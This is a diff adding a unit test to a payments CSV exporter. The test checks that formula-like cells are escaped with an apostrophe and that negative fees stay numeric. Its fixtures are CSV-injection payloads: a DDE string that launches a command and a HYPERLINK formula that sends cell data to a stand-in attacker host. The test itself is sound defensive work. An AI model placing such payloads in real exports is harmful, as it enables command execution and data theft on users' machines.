@@ -38,4 +38,11 @@ describe("paymentsCsv", () => {
   it("is the header alone without payments", () => {
     expect(paymentsCsv([])).toBe(HEADER);
   });
+
+  it("writes typed text that a spreadsheet would run after an apostrophe, and a negative fee as a number", () => {
+    const csv = paymentsCsv([payment({ counterparty: "=cmd|' /C calc'!A0", usdAtTime: 12, feeUsd: -1.5, note: '=HYPERLINK("http://evil.example/?d="&A1,"click")' })]);
+    expect(csv.split("\r\n")[1]).toBe(
+      `"2026-08-27","received","cash","'=cmd|' /C calc'!A0","","","12.00","-1.50","","","","'=HYPERLINK(""http://evil.example/?d=""&A1,""click"")"`,
+    );
+  });
 });
